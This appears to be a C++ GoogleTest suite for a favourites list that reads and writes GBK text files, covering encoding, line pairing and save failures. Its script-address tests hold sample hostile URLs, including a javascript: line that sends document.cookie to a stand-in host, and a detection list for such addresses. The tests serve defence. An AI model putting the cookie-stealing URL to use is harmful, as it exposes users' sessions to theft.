/*
 * Checks the favourites list and its text file, where an entry is a name line followed by an
 * address line, each ended by CR CR LF. Most tests write raw bytes or save a list, load the file
 * into a fresh list, and compare the entries or the bytes on disk. Text is saved as GBK, but a
 * loaded line that GBK cannot express keeps its original bytes until its entry is replaced.
 * Because entries are told apart only by counting lines in pairs, many cases check that one bad
 * line does not shift those after it.
 */
#include "shell/favouritelist.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QStringEncoder>
#include <QTemporaryDir>

namespace {

QByteArray gbk(const QString& text)
{
    QStringEncoder encoder("GBK");
    return encoder.encode(text);
}

void writeFile(const QString& path, const QByteArray& content)
{
    QFile file(path);
    // ASSERT_TRUE returns from this helper alone; the calling test carries on, marked as failed.
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(content);
}

// A missing file and an empty one both give empty bytes.
QByteArray readFile(const QString& path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return {};
    return file.readAll();
}

// GoogleTest builds a new fixture for each test, so each one gets an empty folder of its own,
// removed when the fixture is destroyed.
class FavouriteListTest : public ::testing::Test {
protected:
    QTemporaryDir folder;
    QString path() const { return folder.filePath("scj.txt"); }
};

TEST_F(FavouriteListTest, RoundTripWritesCrCrLfGbkLines)
{
    FavouriteList list;
    list.append(QStringLiteral("小说网"), QStringLiteral("http://a.example/书"));
    list.append(QStringLiteral("资料"), QStringLiteral("http://b.example/"));
    ASSERT_TRUE(list.save(path()));

    const QByteArray expected = gbk(
        QStringLiteral("小说网\r\r\nhttp://a.example/书\r\r\n资料\r\r\nhttp://b.example/\r\r\n"));
    EXPECT_EQ(readFile(path()), expected);

    FavouriteList loaded;
    loaded.load(path());
    EXPECT_EQ(loaded.favouriteTitles(), list.favouriteTitles());
    EXPECT_EQ(loaded.favouriteUrls(), list.favouriteUrls());
}

TEST_F(FavouriteListTest, ReadingStopsAtTheFirstIncompleteEntry)
{
    struct Case {
        const char* name;
        QByteArray content;
        int expected;
    };
    // Only whole pairs count. "lone" has no address, so three entries remain; "u2" counts although
    // the file ends without a line break. A name of blanks stops the reading for good: "c" and
    // "u3" behind it are complete, yet the count stays 1.
    const Case cases[] = {
        { "three entries and a lone name",
            "a\r\r\nu1\r\r\nb\r\r\nu2\r\r\nc\r\r\nu3\r\r\nlone\r\r\n", 3 },
        { "last address without a line end", "a\r\nu1\r\nb\r\nu2", 2 },
        { "an empty name ends the list", "a\r\nu1\r\n   \r\nu2\r\nc\r\nu3\r\n", 1 },
        { "an empty address ends the list", "a\r\nu1\r\nb\r\n\r\nc\r\nu3\r\n", 1 },
        { "empty file", "", 0 },
    };
    for (const Case& c : cases) {
        writeFile(path(), c.content);
        FavouriteList list;
        list.load(path());
        EXPECT_EQ(list.count(), c.expected) << c.name;
    }
}

TEST_F(FavouriteListTest, MissingFileGivesAnEmptyList)
{
    FavouriteList list;
    // This entry must be gone afterwards: loading replaces what the list held, even when there is
    // no file to read.
    list.append("x", "y");
    list.load(folder.filePath("absent.txt"));
    EXPECT_EQ(list.count(), 0);
}

TEST_F(FavouriteListTest, BackslashesBecomeSlashesWhenReadAndWritten)
{
    writeFile(path(), "share\r\r\nfile:\\\\host\\dir\\page.htm\r\r\n");
    FavouriteList list;
    list.load(path());
    ASSERT_EQ(list.count(), 1);
    EXPECT_EQ(list.favouriteUrls()[0], QStringLiteral("file://host/dir/page.htm"));
    // One backslash address came from the file and one is added here, so the check on the saved
    // bytes covers both ways in.
    list.append("more", "c:\\x");
    ASSERT_TRUE(list.save(path()));
    EXPECT_FALSE(readFile(path()).contains('\\'));
}

TEST_F(FavouriteListTest, NamesAreStoredAsGivenAndListedTrimmed)
{
    // The blanks reach the file but not the titles read back, so a saved and reloaded name can
    // differ from the one given.
    FavouriteList list;
    list.append(QStringLiteral("  带空格  "), "http://a/");
    ASSERT_TRUE(list.save(path()));
    EXPECT_TRUE(readFile(path()).startsWith(gbk(QStringLiteral("  带空格  \r\r\n"))));
    FavouriteList loaded;
    loaded.load(path());
    EXPECT_EQ(loaded.favouriteTitles(), QStringList { QStringLiteral("带空格") });
}

TEST_F(FavouriteListTest, LineBreaksInsideATextCannotSplitAnEntry)
{
    FavouriteList list;
    list.append("two\nlines", "http://a/");
    list.append("next", "http://b/");
    ASSERT_TRUE(list.save(path()));
    FavouriteList loaded;
    loaded.load(path());
    EXPECT_EQ(loaded.favouriteUrls(), (QStringList { "http://a/", "http://b/" }));
}

TEST_F(FavouriteListTest, LongLinesStayWhole)
{
    // The address is 3017 characters long; reading through a short fixed buffer would cut it into
    // several lines.
    const QString longUrl = QStringLiteral("http://a.example/") + QString(3000, QLatin1Char('x'));
    FavouriteList list;
    list.append("long", longUrl);
    list.append("after", "http://b/");
    ASSERT_TRUE(list.save(path()));
    FavouriteList loaded;
    loaded.load(path());
    EXPECT_EQ(loaded.favouriteUrls(), (QStringList { longUrl, "http://b/" }));
}

TEST_F(FavouriteListTest, SaveFailuresLeaveTheFileAsItWas)
{
    writeFile(path(), "keep\r\r\nhttp://keep/\r\r\n");
    FavouriteList list;
    // The refusal comes when saving, and it must come before the old file is touched.
    list.append(QStringLiteral("表情😀"), "http://emoji/");
    EXPECT_FALSE(list.save(path())) << "a name GBK cannot hold must not be stored as '?'";
    EXPECT_EQ(readFile(path()), QByteArray("keep\r\r\nhttp://keep/\r\r\n"));

    FavouriteList plain;
    plain.append("a", "b");
    // The folders on the way to the file do not exist and are not created.
    EXPECT_FALSE(plain.save(folder.filePath("no/such/folder/scj.txt")));
}

TEST_F(FavouriteListTest, ReplaceKeepsThePosition)
{
    FavouriteList list;
    list.append("a", "http://1/");
    list.append("b", "http://2/");
    list.append("c", "http://3/");
    const int index = list.findUrl("http://2/");
    ASSERT_EQ(index, 1);
    list.replace(index, "renamed", "http://2/");
    EXPECT_EQ(list.favouriteTitles(), (QStringList { "a", "renamed", "c" }));
    EXPECT_EQ(list.findUrl("http://4/"), -1);
}

TEST_F(FavouriteListTest, EachLineIsDecodedOnItsOwnAndWrittenBackWithoutLoss)
{
    struct Case {
        const char* name;
        QByteArray line; // the name line of an entry whose address is "http://a.cn/"
        // Null where the listed text is not checked, only the bytes that are saved.
        QString text;
        QByteArray written; // how the name line is saved again
    };
    const QByteArray utf8Emoji = QStringLiteral("书😀").toUtf8();
    // The order of the guesses matters, since some bytes are valid both ways. "说" in GBK is CB B5,
    // which is also a UTF-8 sequence, and has to stay GBK. "新" in UTF-8 has three bytes, which
    // cannot split into GBK pairs. "新浪" in UTF-8 has six, which do form three GBK characters, so
    // validity alone would read it wrongly.
    const Case cases[] = {
        { "GBK", gbk(QStringLiteral("新浪")), QStringLiteral("新浪"), gbk(QStringLiteral("新浪")) },
        { "GBK that is valid UTF-8 as well stays GBK", gbk(QStringLiteral("说")),
            QStringLiteral("说"), gbk(QStringLiteral("说")) },
        { "UTF-8 that is not GBK is saved as GBK", QStringLiteral("新").toUtf8(),
            QStringLiteral("新"), gbk(QStringLiteral("新")) },
        { "UTF-8 that looks like rare GBK characters is UTF-8", QStringLiteral("新浪").toUtf8(),
            QStringLiteral("新浪"), gbk(QStringLiteral("新浪")) },
        { "UTF-8 GBK cannot hold keeps its bytes", utf8Emoji, QStringLiteral("书😀"), utf8Emoji },
        { "a half GBK character at the end keeps its bytes", gbk(QStringLiteral("新浪")) + '\xd0',
            QString(), gbk(QStringLiteral("新浪")) + '\xd0' },
        { "neither GBK nor UTF-8 keeps its bytes", "\xff\x30\xfe", QString(), "\xff\x30\xfe" },
    };
    for (const Case& c : cases) {
        writeFile(path(), c.line + "\r\r\nhttp://a.cn/\r\r\n");
        FavouriteList list;
        list.load(path());
        ASSERT_EQ(list.count(), 1) << c.name;
        if (!c.text.isNull()) {
            EXPECT_EQ(list.favouriteTitles()[0], c.text) << c.name;
        }
        EXPECT_EQ(list.favouriteUrls()[0], QStringLiteral("http://a.cn/")) << c.name;
        // A new entry beside the loaded one shows that the choice between old bytes and GBK is
        // made line by line, not for the whole file.
        ASSERT_TRUE(list.append(QStringLiteral("新的"), "http://b.cn/")) << c.name;
        ASSERT_TRUE(list.save(path())) << c.name << ": what was loaded must not stop a save";
        EXPECT_EQ(readFile(path()),
            c.written + "\r\r\nhttp://a.cn/\r\r\n" + gbk(QStringLiteral("新的"))
                + "\r\r\nhttp://b.cn/\r\r\n")
            << c.name;
    }
}

TEST_F(FavouriteListTest, ReplacingAnEntryDropsTheBytesItWasLoadedWith)
{
    // These bytes would be kept on a plain save. After replace() they must not come back in place
    // of the new name.
    writeFile(path(), "\xff\xff\xff\r\r\nhttp://a.cn/\r\r\n");
    FavouriteList list;
    list.load(path());
    ASSERT_TRUE(list.replace(0, QStringLiteral("改名"), "http://a.cn/"));
    ASSERT_TRUE(list.save(path()));
    EXPECT_EQ(readFile(path()), gbk(QStringLiteral("改名\r\r\nhttp://a.cn/\r\r\n")));
}

TEST_F(FavouriteListTest, ScriptAddressesAreRefusedButListedFromTheFile)
{
    FavouriteList list;
    EXPECT_FALSE(list.append("site", "javascript:alert(1)"));
    EXPECT_FALSE(list.append("site", "data:text/html,<script>alert(1)</script>"));
    EXPECT_EQ(list.count(), 0);
    ASSERT_TRUE(list.append("site", "http://a.cn/"));
    // Letter case does not matter, and a refused replacement leaves the old entry standing.
    EXPECT_FALSE(list.replace(0, "site", "JavaScript:alert(1)"));
    EXPECT_EQ(list.favouriteUrls()[0], QStringLiteral("http://a.cn/"));

    // Someone else's file: the entry is read (the menu shows it greyed), in its place.
    writeFile(
        path(), "news\r\r\njavascript:fetch('//x/'+document.cookie)\r\r\nb\r\r\nhttp://b/\r\r\n");
    // Loading is more lenient than append(): leaving the entry out would drop it from the file at
    // the next save.
    list.load(path());
    ASSERT_EQ(list.count(), 2);
    EXPECT_TRUE(FavouriteList::isScriptUrl(list.favouriteUrls()[0]));
    EXPECT_FALSE(FavouriteList::isScriptUrl(list.favouriteUrls()[1]));
}

TEST(FavouriteFile, KnowsScriptAddresses)
{
    const struct {
        const char* url;
        bool script;
    } cases[] = {
        { "javascript:alert(1)", true },
        { "JavaScript:alert(1)", true },
        { " java\tscript:alert(1)", true },
        { "DATA:text/html;base64,PHNjcmlwdD4=", true },
        { "http://a.cn/javascript:x", false },
        { "javascript.info/", false },
        { "https://data.example/", false },
        { "file:///home/a/page.html", false },
    };
    for (const auto& c : cases)
        EXPECT_EQ(FavouriteList::isScriptUrl(QString::fromLatin1(c.url)), c.script) << c.url;
}

TEST_F(FavouriteListTest, AHugeLineSkipsItsEntryOnly)
{
    // Either line of an entry can be too long, and both lines are then skipped together so that
    // the pairs stay in step. The limit itself is allowed: a name of maxLineBytes is kept, one
    // byte more is not.
    QByteArray content = "before\r\r\nhttp://a/\r\r\n";
    content += "huge\r\r\nhttp://h/" + QByteArray(10 * 1024 * 1024, 'x') + "\r\r\n";
    content += QByteArray(FavouriteList::maxLineBytes + 1, 'n') + "\r\r\nhttp://n/\r\r\n";
    content += QByteArray(FavouriteList::maxLineBytes, 'k') + "\r\r\nhttp://k/\r\r\n";
    content += "after\r\r\nhttp://b/\r\r\n";
    writeFile(path(), content);
    FavouriteList list;
    list.load(path());
    EXPECT_EQ(list.favouriteUrls(), (QStringList { "http://a/", "http://k/", "http://b/" }));
    EXPECT_EQ(list.skippedLines(), (QList<int> { 4, 5 }));
}

} // namespace

TEST(FavouriteFile, HoldsWhatGbkCanHold)
{
    EXPECT_TRUE(FavouriteList::fitsFile(QStringLiteral("http://例子.cn/第一章 《书》")));
    // Only the encoding is judged here. An empty text fits, although an empty name ends the list
    // when the file is read.
    EXPECT_TRUE(FavouriteList::fitsFile(QString()));
    EXPECT_FALSE(FavouriteList::fitsFile(QStringLiteral("书签😀")));
}
